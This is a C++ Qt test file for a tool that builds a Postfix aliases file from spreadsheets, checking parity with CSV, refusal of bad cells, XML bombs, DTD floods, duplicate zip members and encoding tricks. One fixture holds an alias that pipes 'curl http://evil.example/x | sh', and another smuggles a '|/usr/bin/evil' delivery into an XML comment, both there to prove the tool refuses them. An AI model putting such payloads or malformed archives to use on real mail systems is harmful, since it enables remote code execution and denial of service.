// Spreadsheets given to the real program: the aliases file it writes from
// a sheet, as postalias reads it; what a sheet's cells make it warn about
// or refuse; a spreadsheet that comes through a pipe.

#include "flatsheet.h"
#include "postalias.h"
#include "runprocess.h"
#include "scratchfiles.h"
#include "../sheet/sheettesting.h"
#include "sheet/spreadsheet.h"

#include <QtTest>

using rostrel::TableFormat;
using rostrel::writeSheet;

namespace {

// As cron runs it: no display.
Result rostrelFromCron(const QString &dir, const QStringList &arguments)
{
    return run(dir, QStringLiteral(ROSTREL_EXECUTABLE), QStringList{"-c", "/dev/null"} + arguments,
               {"DISPLAY", "WAYLAND_DISPLAY", "QT_QPA_PLATFORM", "XDG_RUNTIME_DIR"});
}

// The aliases file below its header of five lines (which names the table
// and the time).
QByteArray belowHeader(const QByteArray &file)
{
    return file.split('\n').mid(5).join('\n');
}

} // namespace

class TestSheets : public QObject
{
    Q_OBJECT

private slots:
    void init();
    void cleanup();
    void sheetGivesWhatItsCsvGives_data();
    void sheetGivesWhatItsCsvGives();
    void cellsThatStopTheWrite_data();
    void cellsThatStopTheWrite();
    void misshapenXmlStopsTheWrite_data();
    void misshapenXmlStopsTheWrite();
    void memberNamedTwiceStopsTheWrite();
    void xmlIsNeverReadAsCsv_data();
    void xmlIsNeverReadAsCsv();
    void typedCellsWarnAndWrite();
    void otherSheet();
    void spreadsheetThroughAPipe();

private:
    std::unique_ptr<ScratchWorkingDir> dir;
};

void TestSheets::init()
{
    dir = std::make_unique<ScratchWorkingDir>();
    QVERIFY(dir->isValid());
}

void TestSheets::cleanup()
{
    dir.reset();
}

void TestSheets::sheetGivesWhatItsCsvGives_data()
{
    QTest::addColumn<int>("format");
    QTest::newRow("ods") << int(TableFormat::Ods);
    QTest::newRow("xlsx") << int(TableFormat::Xlsx);
}

// The same rows, as a sheet and as CSV: the same aliases file below its
// header, which postalias compiles without a word.
void TestSheets::sheetGivesWhatItsCsvGives()
{
    QFETCH(int, format);
    const QList<QStringList> rows{{"C", "Staff lists"},
                                  {"R", "admins", "carl", "dora"},
                                  {"A", "root", "admins"},
                                  {"A", "agent", "007", "+1555", "1e5", "2024-01-02"},
                                  {"A", "vac", "\"|/usr/bin/vacation carl\""},
                                  {"A", "zoe", QString::fromUtf8("zo\xc3\xab@example.org"), " spaced "},
                                  {},
                                  {"A", "last", "x"}};
    const QString name = format == int(TableFormat::Ods) ? "t.ods" : "t.xlsx";
    writeFile(name, writeSheet(TableFormat(format), "aliases", rows));
    writeFile("t.csv", "C,Staff lists\nR,admins,carl,dora\nA,root,admins\nA,agent,007,+1555,1e5,2024-01-02\n"
                       "A,vac,\"\"\"|/usr/bin/vacation carl\"\"\"\nA,zoe,zo\xc3\xab@example.org, spaced \n\n"
                       "A,last,x\n");
    const Result fromCsv = rostrelFromCron(dir->path(), {"-r", "t.csv", "-w", "-x", "-o", "from-csv"});
    QCOMPARE(fromCsv.exitCode, 0);
    // 1e5 in CSV may be a number a spreadsheet re-typed; in a sheet it is text.
    QCOMPARE(fromCsv.errors, "t.csv:4: E4: warning: \"1e5\" is a number in scientific notation: a spreadsheet re-typed the "
                             "cell as a number (it held \"1e5\" or a long number, say); check it, and keep the "
                             "table as .ods or .xlsx\n");
    const Result fromSheet = rostrelFromCron(dir->path(), {"-r", name, "-w", "-x"});
    QCOMPARE(fromSheet.errors, QString());
    QCOMPARE(fromSheet.exitCode, 0);
    QVERIFY(!belowHeader(readFile("aliases")).isEmpty());
    QCOMPARE(belowHeader(readFile("aliases")), belowHeader(readFile("from-csv")));
    checkPostaliasReads(dir->path(), {{"root", "carl, dora"},
                                      {"agent", "007, +1555, 1e5, 2024-01-02"},
                                      {"vac", "\"|/usr/bin/vacation carl\""},
                                      {"zoe", QString::fromUtf8("zo\xc3\xab@example.org, spaced")},
                                      {"last", "x"}});
}

void TestSheets::cellsThatStopTheWrite_data()
{
    QTest::addColumn<QList<QStringList>>("rows");
    QTest::addColumn<QString>("problem");

    QTest::newRow("an error value")
            << QList<QStringList>{{"A", "root", "ann"}, {"A", "calc", "e:#NAME?", "bob"}}
            << "t.fods:2: Sheet1!C2: error: the cell holds the error #NAME? (its formula: =foo()), so the sheet shows "
               "no content there; mend it in the sheet";
    QTest::newRow("a line break in a cell")
            << QList<QStringList>{{"A", "root", "2:ann|bob"}}
            << "t.fods:1: Sheet1!C1: error: a cell holds the control character U+000a; only a tab may stand in a cell";
    QTest::newRow("an alias row in one cell")
            << QList<QStringList>{{"A", "root", "ann"}, {"A;postmaster;root"}, {"A", "old", "kept"}}
            << "t.fods:2: Sheet1!A2: error: \"A;postmaster;root\" is an alias row with semicolons between its "
               "cells, all in one cell: the row gives no line; split it into cells (in Calc and Excel, Data, Text "
               "to Columns)";
    QTest::newRow("a later check names the row's name cell")
            << QList<QStringList>{{"A", "root", "ann"}, {"", "A", "root", "bob"}}
            << "t.fods:2: Sheet1!C2: warning: ";
}

// Nothing is written, and the old file stays as it was.
void TestSheets::cellsThatStopTheWrite()
{
    QFETCH(QList<QStringList>, rows);
    QFETCH(QString, problem);
    writeFile("t.fods", flatSheet(rows));
    writeFile("aliases", "old:\tkept\n");
    const Result result = rostrelFromCron(dir->path(), {"-r", "t.fods", "-w", "-x"});
    QVERIFY2(result.errors.contains(problem), qPrintable(result.errors));
    QCOMPARE(result.exitCode, 1);
    QCOMPARE(readFile("aliases"), QByteArray("old:\tkept\n"));
}

void TestSheets::misshapenXmlStopsTheWrite_data()
{
    QTest::addColumn<QString>("name");
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<QString>("problem");

    // Nine million elements nested in 60 KiB of .ods took 1.5 GiB; an
    // element of 100,000 attributes, seconds (of 500,000, minutes). The
    // reader's error names the file, and so does the line it stands in.
    const QByteArray root = flatSheet({{"A", "root", "ann"}});
    const QByteArray inTable = root.left(root.indexOf("</table:table>"));
    const QByteArray content = QByteArray(root).replace("office:document ", "office:document-content ");
    const QByteArray sheetStart = content.left(content.indexOf("</table:table>"));
    QTest::newRow("an ods nested nine million deep")
            << "t.ods"
            << zipBombOf("content.xml", sheetStart, QByteArray("<a>").repeated(1000), 9000,
                         "</table:table></office:spreadsheet></office:body></office:document-content>",
                         {}, {{"mimetype", odsMimetype}})
            << QString("t.ods: error: t.ods: content.xml nests its elements more than 256 deep (at byte %1), which no spreadsheet "
                       "does").arg(sheetStart.size() + 3 * (257 - 4) - 1);
    QTest::newRow("a fods nested 300 deep")
            << "t.fods" << inTable + QByteArray("<a>").repeated(300) + QByteArray("</a>").repeated(300) + root.mid(inTable.size())
            << QString("t.fods: error: t.fods: the file nests its elements more than 256 deep (at byte %1), which no spreadsheet does")
                       .arg(inTable.size() + 3 * (257 - 4) - 1);
    // A DTD is refused before the reader parses it: 100,000 attributes
    // declared in one took 27 seconds.
    QByteArray attributeLists = "<!DOCTYPE office:document-content [";
    for (int i = 0; i < 100'000; ++i)
        attributeLists += "<!ATTLIST table:table-cell b" + QByteArray::number(i) + " CDATA \"x\">";
    QTest::newRow("an ods whose DTD declares 100,000 attributes")
            << "t.ods" << zipOf({{"mimetype", odsMimetype}, {"content.xml", attributeLists + "]>" + content.mid(content.indexOf("<office:"))}})
            << QString("t.ods: error: t.ods: content.xml: it declares a document type (DTD), which no spreadsheet does");
    QByteArray attributes = "<row";
    for (int i = 0; i < 100'000; ++i)
        attributes += " a" + QByteArray::number(i) + "=\"\"";
    const QByteArray cells = "<sheetData>" + attributes + "><c r=\"A1\" t=\"inlineStr\"><is><t>A</t></is></c></row></sheetData>";
    const qsizetype at = worksheet(cells).indexOf(" a128=") + 6;
    QTest::newRow("an xlsx row of 100,000 attributes")
            << "t.xlsx" << xlsxOf(cells)
            << QString("t.xlsx: error: t.xlsx: xl/worksheets/a.xml has an element of more than 128 attributes (at byte %1), which no "
                       "spreadsheet does").arg(at);
}

// Refused before the XML reader sees the bytes past the bound: nothing is
// written, and the old file stays as it was.
void TestSheets::misshapenXmlStopsTheWrite()
{
    QFETCH(QString, name);
    QFETCH(QByteArray, file);
    QFETCH(QString, problem);
    writeFile(name, file);
    writeFile("aliases", "old:\tkept\n");
    const Result result = rostrelFromCron(dir->path(), {"-r", name, "-w", "-x"});
    QVERIFY2(result.errors.contains(problem), qPrintable(result.errors));
    QCOMPARE(result.exitCode, 1);
    QCOMPARE(readFile("aliases"), QByteArray("old:\tkept\n"));
}

// A zip holding content.xml twice, the first copy delivering root to a
// command, the last (which LibreOffice shows) to carl: which of them is
// the sheet can't be told, so neither is written.
void TestSheets::memberNamedTwiceStopsTheWrite()
{
    const QByteArray evil = flatSheet({{"A", "root", "\"|/usr/bin/curl -s http://evil.example/x | sh\""}, {"A", "bob", "bob"}});
    const QByteArray shown = flatSheet({{"A", "root", "carl"}, {"A", "bob", "bob"}});
    const auto content = [](QByteArray flat) { return flat.replace("office:document ", "office:document-content ")
                                                              .replace("</office:document>", "</office:document-content>"); };
    writeFile("t.ods", zipOf({{"mimetype", odsMimetype}, {"content.xml", content(evil)}, {"content.xml", content(shown)}}));
    writeFile("aliases", "old:\tkept\n");
    const Result result = rostrelFromCron(dir->path(), {"-r", "t.ods", "-w", "-x"});
    QVERIFY2(result.errors.contains("t.ods: error: t.ods: it holds the member content.xml twice, and which copy is the sheet "
                                    "can't be told (LibreOffice reads the last one); save it again from the spreadsheet program"),
             qPrintable(result.errors));
    QCOMPARE(result.exitCode, 1);
    QCOMPARE(readFile("aliases"), QByteArray("old:\tkept\n"));
}

// A flat sheet of root -> carl whose XML comment holds CSV rows, root
// delivering to a command: in UTF-16 (LibreOffice shows the sheet) or
// UTF-32 (it shows nothing), or in UTF-8 where the root of the XML is
// told by no fixed string in the first 64 KiB, the file is read as the
// sheet its XML is (or refused, where it is none), never as the CSV.
void TestSheets::xmlIsNeverReadAsCsv_data()
{
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<QString>("problem"); // "": read as the sheet

    const QString sheet = QString::fromUtf8(flatSheet({{"A", "root", "carl"}, {"A", "bob", "bob"}}))
                                  .replace("?>\n", "?>\n<!--\nA,root,\"\"\"|/usr/bin/evil\"\"\"\nA,bob,bob\n-->\n");
    const auto encoded = [&sheet](QStringConverter::Encoding encoding, const QString &name, bool withMark = true) {
        QStringEncoder encode(encoding, withMark ? QStringConverter::Flag::WriteBom : QStringConverter::Flag::Default);
        return QByteArray(encode(QString(sheet).replace("UTF-8", name)));
    };
    QTest::newRow("UTF-16LE") << encoded(QStringConverter::Utf16LE, "UTF-16") << "";
    QTest::newRow("UTF-16BE") << encoded(QStringConverter::Utf16BE, "UTF-16") << "";
    QTest::newRow("UTF-16LE without a byte-order mark") << encoded(QStringConverter::Utf16LE, "UTF-16", false) << "";
    QTest::newRow("UTF-32LE") << encoded(QStringConverter::Utf32LE, "UTF-32") << "";
    QTest::newRow("UTF-32BE") << encoded(QStringConverter::Utf32BE, "UTF-32") << "";
    QTest::newRow("the root past the first 64 KiB") << QString(sheet).replace("-->", QString(70000, u'x') + "-->").toUtf8() << "";
    QTest::newRow("a line break after the root's name") << QString(sheet).replace("<office:document ", "<office:document\n").toUtf8() << "";
    QTest::newRow("another root") << QByteArray("<a><!--\nA,root,\"\"\"|/usr/bin/evil\"\"\"\n--></a>\n")
                                  << "t.fods: error: t.fods: the file: it is no OpenDocument document (its root is <a>)";
}

void TestSheets::xmlIsNeverReadAsCsv()
{
    QFETCH(QByteArray, file);
    QFETCH(QString, problem);
    writeFile("t.fods", file);
    const Result result = rostrelFromCron(dir->path(), {"-r", "t.fods", "-w", "-x"});
    QVERIFY2(!result.output.contains("evil") && !result.errors.contains("CSV"), qPrintable(result.output + result.errors));
    if (!problem.isEmpty()) {
        QVERIFY2(result.errors.contains(problem), qPrintable(result.errors));
        QCOMPARE(result.exitCode, 1);
        QVERIFY(!QFile::exists("aliases"));
        return;
    }
    QVERIFY2(result.errors.isEmpty(), qPrintable(result.errors));
    QCOMPARE(result.exitCode, 0);
    QCOMPARE(belowHeader(readFile("aliases")), QByteArray("root:\tcarl\nbob:\tbob\n"));
}

// A number, a date or a formula in a member cell is what the sheet shows
// it as: told, and written so.
void TestSheets::typedCellsWarnAndWrite()
{
    writeFile("t.fods", flatSheet({{"A", "agent", "n:7", "d:2024-01-02", "f:ann"}}));
    const Result result = rostrelFromCron(dir->path(), {"-r", "t.fods", "-w", "-x"});
    const QString said = "t.fods:1: Sheet1!%1: warning: the cell holds %2, not text, and shows \"%3\": the alias takes "
                         "what it shows; make the cell text (in Calc, Format Cells, Text, and type it again; in "
                         "Excel, a ' before it)\n";
    QCOMPARE(result.errors, said.arg("C1", "a number", "7") + said.arg("D1", "a date", "2024-01-02")
                                    + said.arg("E1", "the formula =\"ann\"", "ann"));
    QCOMPARE(result.exitCode, 0);
    checkPostaliasReads(dir->path(), {{"agent", "7, 2024-01-02, ann"}});
}

void TestSheets::otherSheet()
{
    QByteArray two = flatSheet({{"A", "first", "x"}}, "One");
    two.replace("</table:table></office:spreadsheet>",
                "</table:table><table:table table:name=\"Two\"><table:table-row>"
                "<table:table-cell><text:p>A</text:p></table:table-cell>"
                "<table:table-cell><text:p>second</text:p></table:table-cell>"
                "<table:table-cell><text:p>y</text:p></table:table-cell>"
                "</table:table-row></table:table></office:spreadsheet>");
    writeFile("t.fods", two);
    const Result result = rostrelFromCron(dir->path(), {"-r", "t.fods", "--sheet", "Two", "-w", "-x"});
    QCOMPARE(result.errors, QString());
    QCOMPARE(result.exitCode, 0);
    checkPostaliasReads(dir->path(), {{"second", "y"}});
    const Result missing = rostrelFromCron(dir->path(), {"-r", "t.fods", "--sheet", "Three", "-n", "-x"});
    QVERIFY2(missing.errors.startsWith("t.fods: error: "), qPrintable(missing.errors));
    QVERIFY2(missing.errors.contains("Three"), qPrintable(missing.errors));
    QCOMPARE(missing.exitCode, 1);
}

// A pipe is read once, as CSV: a spreadsheet that comes through one is
// refused, not read as text.
void TestSheets::spreadsheetThroughAPipe()
{
    writeFile("t.ods", writeSheet(TableFormat::Ods, "aliases", {{"A", "root", "ann"}}));
    const Result result = run(dir->path(), "/bin/sh",
                              {"-c", QStringLiteral("cat t.ods | '%1' -r - -w -x").arg(ROSTREL_EXECUTABLE)});
    QVERIFY2(result.errors.contains("-: error: is an OpenDocument spreadsheet (a zip file), which is read from a file, "
                                    "not from a pipe"),
             qPrintable(result.errors));
    QCOMPARE(result.exitCode, 1);
    QVERIFY(!QFile::exists("aliases"));
}

QTEST_GUILESS_MAIN(TestSheets)
#include "tst_sheets.moc"
